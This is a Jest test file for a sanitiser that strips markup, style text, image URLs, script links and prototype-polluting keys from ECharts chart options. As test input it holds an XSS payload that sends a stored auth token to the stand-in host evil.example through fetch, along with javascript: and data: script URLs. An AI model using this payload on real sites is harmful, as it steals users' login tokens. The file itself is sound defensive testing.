// Hostile chart options: what reaches ECharts carries no markup, style text, fetched address or
// script link into the page.
import { clickedLink, safeChartOption, webAddress } from './chartSafety';

const RICH_OFF = { show: false, renderMode: 'richText' };
const PAYLOAD = '<img src=x onerror="fetch(\'https://evil.example/\'+localStorage.getItem(\'nestwise-auth\'))">';

describe('safeChartOption', () => {
  test.each<[string, Record<string, unknown>, Record<string, unknown>]>([
    [
      'a tooltip formatter with markup is drawn as text, its line breaks kept',
      { tooltip: { trigger: 'axis', formatter: `${PAYLOAD}{b}<br/>{c}<BR>` }, series: [] },
      { tooltip: [{ trigger: 'axis', formatter: `${PAYLOAD}{b}\n{c}\n`, renderMode: 'richText' }], series: [] },
    ],
    [
      'an HTML tooltip asked for is drawn on the canvas all the same',
      { tooltip: [{ renderMode: 'html', appendToBody: true }, 'odd'] },
      { tooltip: [{ renderMode: 'richText', appendToBody: true }] },
    ],
    [
      'no tooltip: one that shows nothing and would draw on the canvas',
      { series: [{ type: 'bar', tooltip: { formatter: 'a<br>b' } }] },
      { series: [{ type: 'bar', tooltip: { formatter: 'a\nb' } }], tooltip: RICH_OFF },
    ],
    [
      'style text is dropped wherever it is',
      { tooltip: { extraCssText: 'background:url(https://evil.example/t.png)' }, series: [{ type: 'line', tooltip: { extraCssText: 'x' }, data: [{ value: 1, tooltip: { extraCssText: 'y' } }] }] },
      { tooltip: [{ renderMode: 'richText' }], series: [{ type: 'line', tooltip: {}, data: [{ value: 1, tooltip: {} }] }] },
    ],
    [
      'a script link on a title, opened in the page itself, is no link',
      { title: { text: 'T', link: 'javascript:alert(1)', target: 'self', sublink: ' https://x.example', subtarget: 'self' } },
      { title: { text: 'T' }, tooltip: RICH_OFF },
    ],
    [
      'a web link on a title reaches the block as a click event',
      { title: [{ text: 'A', link: 'https://example.com/a', target: 'self' }, { text: 'B' }] },
      { title: [{ text: 'A', triggerEvent: true }, { text: 'B' }], tooltip: RICH_OFF },
    ],
    [
      "the data view's texts are escaped and its button colours plain",
      {
        toolbox: {
          left: 0,
          feature: {
            saveAsImage: {},
            dataView: { title: '<b>看</b>', lang: [PAYLOAD, 'Close & go', 5], buttonColor: 'red;background:url(https://evil.example/b.png)', buttonTextColor: '#fff', textColor: 'rgba(0, 0, 0, 0.5)' },
          },
        },
      },
      {
        toolbox: {
          left: 0,
          feature: {
            saveAsImage: {},
            dataView: {
              title: '&lt;b&gt;看&lt;/b&gt;',
              lang: ['&lt;img src=x onerror="fetch(\'https://evil.example/\'+localStorage.getItem(\'nestwise-auth\'))"&gt;', 'Close &amp; go', ''],
              buttonTextColor: '#fff',
              textColor: 'rgba(0, 0, 0, 0.5)',
            },
          },
        },
        tooltip: RICH_OFF,
      },
    ],
    [
      'a data view without texts keeps the defaults',
      { toolbox: [{ feature: { dataView: { lang: 'x', title: 3, buttonColor: 'rgb(1, 2, 3)' } } }] },
      { toolbox: [{ feature: { dataView: { buttonColor: 'rgb(1, 2, 3)' } } }], tooltip: RICH_OFF },
    ],
    [
      'image elements of the graphic component go, at any depth',
      { graphic: [{ type: 'image', style: { image: 'https://evil.example/g.png' } }, { type: 'group', children: [{ type: 'IMAGE' }, { type: 'rect', style: { image: 'https://evil.example/r.png', fill: 'red' } }, { type: 'text', style: { text: 'ok' } }] }] },
      { graphic: [{ type: 'group', children: [{ type: 'IMAGE' }, { type: 'rect' }, { type: 'text', style: { text: 'ok' } }] }], tooltip: RICH_OFF },
    ],
    [
      'image symbols and icons go, whatever their case and leading blanks',
      {
        legend: { icon: 'image://https://evil.example/l.png', data: [{ name: 'a', icon: ' IMAGE://https://evil.example/m.png' }] },
        toolbox: { feature: { restore: { icon: 'image://https://evil.example/i.png' }, dataZoom: { icon: { zoom: 'image://x', back: 'path://M0 0L1 1' } } } },
        series: [{ type: 'line', symbol: 'image://https://evil.example/s.png', markLine: { symbol: ['image://https://evil.example/a.png', 'arrow'] }, data: [1, 'image://x', 3] }],
      },
      {
        legend: { data: [{ name: 'a' }] },
        toolbox: { feature: { restore: {}, dataZoom: { icon: { back: 'path://M0 0L1 1' } } } },
        series: [{ type: 'line', markLine: { symbol: ['arrow'] }, data: [1, 3] }],
        tooltip: RICH_OFF,
      },
    ],
    [
      'picture patterns go: colours, palettes, rich-text backgrounds',
      {
        color: [{ image: 'https://evil.example/p.png', repeat: 'repeat' }, '#5470c6'],
        backgroundColor: { image: 'https://evil.example/bg.png' },
        title: { text: '{a|x}', textStyle: { rich: { a: { backgroundColor: { image: 'https://evil.example/r.png' }, color: 'red' } } } },
        series: { type: 'bar', itemStyle: { color: { image: 'https://evil.example/c.png', repeat: 'no-repeat' } }, label: { backgroundColor: 'url(https://evil.example/u.png)' } },
      },
      {
        color: ['#5470c6'],
        title: { text: '{a|x}', textStyle: { rich: { a: { color: 'red' } } } },
        series: { type: 'bar', itemStyle: {}, label: { backgroundColor: 'url(https://evil.example/u.png)' } },
        tooltip: RICH_OFF,
      },
    ],
    [
      'nodes that open links leave that to the block',
      { series: [{ type: 'bar' }, { type: 'treemap', nodeClick: 'link', data: [{ name: 'a', link: 'javascript:alert(1)', target: '_self' }] }, { type: 'sunburst', levels: [{}, { nodeClick: 'link' }] }, { type: 'sunburst', nodeClick: 'rootToNode' }] },
      { series: [{ type: 'bar' }, { type: 'treemap', nodeClick: false, data: [{ name: 'a', link: 'javascript:alert(1)', target: '_self' }] }, { type: 'sunburst', levels: [{}, { nodeClick: false }] }, { type: 'sunburst', nodeClick: 'rootToNode' }], tooltip: RICH_OFF },
    ],
    [
      'a timeline: the base option holds the components, every step is cleaned',
      {
        baseOption: { timeline: { data: ['2024', '2025'], checkpointStyle: { symbol: 'image://x' } }, title: { link: 'https://example.com/' }, tooltip: { formatter: '<i>{b}</i>' } },
        options: [{ title: { text: '2024', link: 'javascript:alert(1)' }, tooltip: { extraCssText: 'x', renderMode: 'html' } }, 'odd'],
        media: [{ query: { maxWidth: 500 }, option: { graphic: { type: 'image' }, legend: { icon: 'image://y' } } }],
        title: { link: 'javascript:alert(2)' },
      },
      {
        baseOption: { timeline: { data: ['2024', '2025'], checkpointStyle: {} }, title: { triggerEvent: true }, tooltip: [{ formatter: '<i>{b}</i>', renderMode: 'richText' }] },
        options: [{ title: { text: '2024' }, tooltip: [{ renderMode: 'richText' }] }],
        media: [{ query: { maxWidth: 500 }, option: { legend: {} } }],
        title: {},
      },
    ],
  ])('%s', (_name, option, expected) => {
    expect(safeChartOption(option).option).toEqual(expected);
  });

  test('a key that would set the prototype is not copied', () => {
    const option = JSON.parse('{"__proto__": {"polluted": 1}, "series": [{"__proto__": {"type": "pie"}}]}') as Record<string, unknown>;
    const { option: safe } = safeChartOption(option);
    expect(Object.getPrototypeOf(safe)).toBe(Object.prototype);
    expect(Object.getPrototypeOf((safe.series as object[])[0])).toBe(Object.prototype);
    expect(JSON.stringify(safe)).toBe('{"series":[{}],"tooltip":{"show":false,"renderMode":"richText"}}');
  });

  test('the given option is left as it was', () => {
    const option = { tooltip: { extraCssText: 'x' }, title: { link: 'https://example.com/' }, series: [{ symbol: 'image://x' }] };
    const copy = structuredClone(option);
    safeChartOption(option);
    expect(option).toEqual(copy);
  });
});

describe('links a click opens', () => {
  const { links } = safeChartOption({
    title: [
      { text: '标题', link: 'https://example.com/t', subtext: '来源', sublink: 'http://example.com/s' },
      { text: '坏', link: 'javascript:alert(1)', subtext: '好', sublink: 'https://example.com/ok' },
      { text: '同', link: 'https://example.com/same', subtext: '同' },
    ],
    series: [{ type: 'bar' }, { type: 'treemap', nodeClick: 'link' }],
  });
  const on = (text: unknown) => ({ target: { style: { text } } });

  test.each<[string, Record<string, unknown>, string | null]>([
    ['the title text', { componentType: 'title', componentIndex: 0, event: on('标题') }, 'https://example.com/t'],
    ['the subtext', { componentType: 'title', componentIndex: 0, event: on('来源') }, 'http://example.com/s'],
    ['a title whose link was a script', { componentType: 'title', componentIndex: 1, event: on('坏') }, null],
    ['its subtext with a web link', { componentType: 'title', componentIndex: 1, event: on('好') }, 'https://example.com/ok'],
    ['a subtext that reads as the text counts as the text', { componentType: 'title', componentIndex: 2, event: on('同') }, 'https://example.com/same'],
    ['a title the option did not have', { componentType: 'title', componentIndex: 5, event: on('标题') }, null],
    ['a node of a series that opens links', { componentType: 'series', seriesIndex: 1, data: { name: 'a', link: 'https://example.com/n' } }, 'https://example.com/n'],
    ['a node whose link is a script', { componentType: 'series', seriesIndex: 1, data: { link: 'javascript:alert(1)' } }, null],
    ['a node of a series that opens none', { componentType: 'series', seriesIndex: 0, data: { link: 'https://example.com/n' } }, null],
    ['a bare value', { componentType: 'series', seriesIndex: 1, data: 5 }, null],
  ])('%s', (_name, params, link) => {
    expect(clickedLink(links, params)).toBe(link);
  });
});

test.each<[unknown, string | null]>([
  ['https://example.com/a?b=c#d', 'https://example.com/a?b=c#d'],
  ['HTTP://example.com', 'HTTP://example.com'],
  ['javascript:alert(1)', null],
  ['  https://example.com', null],
  ['https://exa mple.com', null],
  ['https://example.com/\u0085', null],
  ['data:text/html,<script>alert(1)</script>', null],
  ['//example.com', null],
  ['https://', null],
  [42, null],
])('web address %j: %j', (value, address) => {
  expect(webAddress(value)).toBe(address);
});
